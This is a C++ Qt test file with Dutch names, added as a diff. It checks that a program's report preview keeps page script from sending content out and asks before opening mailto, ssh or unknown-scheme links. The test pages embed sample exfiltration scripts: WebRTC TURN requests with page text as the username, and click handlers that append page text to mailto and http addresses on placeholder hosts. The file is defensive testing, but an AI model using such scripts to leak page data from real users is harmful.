@@ -1,0 +1,136 @@
+// What leaves the program from a report page in the real preview: page script sends nothing (no
+// peer connection to a relay, no address made of a click), and a link of any scheme but the
+// browser's own reaches the desktop only through the program's opening with its question.
+#include "PreviewFixture.h"
+
+#include "foundation/Shellfuncties.h"
+
+#include <QDesktopServices>
+#include <QTcpServer>
+#include <QUdpSocket>
+
+namespace {
+// Records what the program hands to the desktop, and what reaches the desktop's own handlers past
+// the program (the browser calling them by itself).
+class Buitenwereld : public QObject {
+    Q_OBJECT
+public:
+    Buitenwereld() {
+        nsShell::Diensten diensten;
+        diensten.open = [this](const QUrl &adres) {
+            geopend << adres.toString();
+            return true;
+        };
+        nsShell::zetDiensten(diensten);
+        for (const char *schema : kSchemas)
+            QDesktopServices::setUrlHandler(QString::fromLatin1(schema), this, "ontvang");
+    }
+    ~Buitenwereld() override {
+        nsShell::zetDiensten({});
+        for (const char *schema : kSchemas)
+            QDesktopServices::unsetUrlHandler(QString::fromLatin1(schema));
+    }
+    static constexpr const char *kSchemas[] = {"mailto", "ssh", "kwendeltest-onbekend", "http", "https"};
+    QStringList geopend, langsHetProgramma;
+
+public slots:
+    void ontvang(const QUrl &adres) { langsHetProgramma << adres.toString(); }
+};
+
+// A page that, when it may run script, asks a TURN relay on the port for an allocation (over UDP
+// or TCP), with the page's text as its user name, directly and from a fresh frame.
+QByteArray relaispagina(quint16 udp, quint16 tcp) {
+    const QByteArray script =
+        "function relais(w) { var geheim = 'GEHEIM'; ["
+        "  'turn:127.0.0.1:" + QByteArray::number(udp) + "?transport=udp',"
+        "  'turn:127.0.0.1:" + QByteArray::number(tcp) + "?transport=tcp'].forEach(function(u) {"
+        "  var pc = new w.RTCPeerConnection({iceServers: [{urls: u, username: geheim, credential: geheim}],"
+        "                                     iceTransportPolicy: 'relay'});"
+        "  pc.createDataChannel('x'); pc.createOffer().then(function(o) { pc.setLocalDescription(o); });"
+        "}); }"
+        "relais(window);"
+        "var f = document.createElement('iframe'); (document.body || document.documentElement).appendChild(f);"
+        "relais(f.contentWindow);"
+        "document.title = 'gestart';";
+    return "<html><head><title>Rapport</title></head><body>GEHEIM<iframe srcdoc=\"<script>" + script +
+           "</script>\"></iframe><script>" + script + "</script></body></html>";
+}
+} // namespace
+
+TEST_F(PreviewFixture, EenPaginaBereiktGeenRelaisOpEenLokalePoort) {
+    QUdpSocket udp;
+    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
+    QTcpServer tcp;
+    ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost, 0));
+    schrijfBestand(rapport + "/a.html", relaispagina(udp.localPort(), tcp.serverPort()));
+    TFrmPreview &preview = toon(rapport + "/a.html");
+    // A page that can run its script asks the relay within milliseconds; two seconds leave room.
+    QTest::qWait(2000);
+    EXPECT_EQ(preview.Browser->title(), u"Rapport");
+    EXPECT_FALSE(udp.hasPendingDatagrams());
+    EXPECT_FALSE(tcp.hasPendingConnections());
+}
+
+// The user's click on a link of each scheme: the browser's own schemes stay inside or open outside
+// as the report links say; every other one only after the program asked, and then through it.
+TEST_F(PreviewFixture, EenKlikOpEenAnderSchemaGaatLangsDeVraag) {
+    struct Geval {
+        const char *adres;
+        qint32 antwoord;     // to the program's question; 0: none is asked
+        bool geopend;        // handed to the desktop by the program
+    };
+    const Geval gevallen[] = {
+        {"mailto:iemand@voorbeeld.invalid?body=GEHEIM", 7, false},
+        {"mailto:iemand@voorbeeld.invalid", 6, true},
+        {"ssh://voorbeeld.invalid/", 7, false},
+        {"ssh://voorbeeld.invalid/", 6, true},
+        {"kwendeltest-onbekend:iets", 7, false},
+        {"kwendeltest-onbekend:iets", 6, true},
+        {"https://voorbeeld.invalid/stamboom", 0, true},
+    };
+    for (const Geval &g : gevallen) {
+        SCOPED_TRACE(g.adres);
+        Buitenwereld buiten;
+        if (g.antwoord)
+            dialoog.voegAntwoordToe(g.antwoord);
+        const qsizetype gevraagd = dialoog.getoond().size();
+        schrijfBestand(rapport + "/a.html", linkpagina(QString::fromLatin1(g.adres)));
+        delete venster;
+        toon(rapport + "/a.html");
+        const bool beslist = klikTot([&] { return dialoog.getoond().size() > gevraagd || !buiten.geopend.isEmpty(); });
+        wacht();
+        ASSERT_TRUE(beslist);
+        EXPECT_EQ(dialoog.getoond().size() - gevraagd, g.antwoord ? 1 : 0);
+        if (g.antwoord) {
+            EXPECT_TRUE(dialoog.getoond().last().tekst.endsWith(" kan een programma starten. Wilt u het toch openen?"));
+        }
+        EXPECT_EQ(buiten.geopend, g.geopend ? QStringList{QString::fromLatin1(g.adres)} : QStringList());
+        EXPECT_TRUE(buiten.langsHetProgramma.isEmpty()) << buiten.langsHetProgramma.join(' ').toStdString();
+        EXPECT_EQ(venster->Browser->url(), QUrl::fromLocalFile(rapport + "/a.html"));
+    }
+}
+
+// A page's script that would turn a click on plain text, or one riding a real click, into an
+// outside address carrying the page: nothing opens, nothing is asked.
+TEST_F(PreviewFixture, EenScriptMaaktVanEenKlikGeenBuitenadres) {
+    Buitenwereld buiten;
+    schrijfBestand(rapport + "/a.html",
+                   "<html><body style=\"margin:0\"><p style=\"height:400px\">GEHEIM</p><script>"
+                   "function weg() { location.href = 'mailto:x@voorbeeld.invalid?body=' + document.body.innerText;"
+                   "  window.open('http://voorbeeld.invalid/?' + document.body.innerText); }"
+                   "document.addEventListener('click', weg); document.addEventListener('mouseup', weg);"
+                   "document.addEventListener('keydown', weg);"
+                   "</script></body></html>");
+    toon(rapport + "/a.html");
+    for (int i = 0; i < 3; ++i) {
+        klik();
+        QTest::keyClick(venster->Browser->focusProxy(), Qt::Key_Space);
+        wacht(300);
+    }
+    wacht();
+    EXPECT_TRUE(buiten.geopend.isEmpty()) << buiten.geopend.join(' ').toStdString();
+    EXPECT_TRUE(buiten.langsHetProgramma.isEmpty());
+    EXPECT_TRUE(dialoog.getoond().isEmpty());
+}
+
+#include "PreviewBuitenTest.moc"
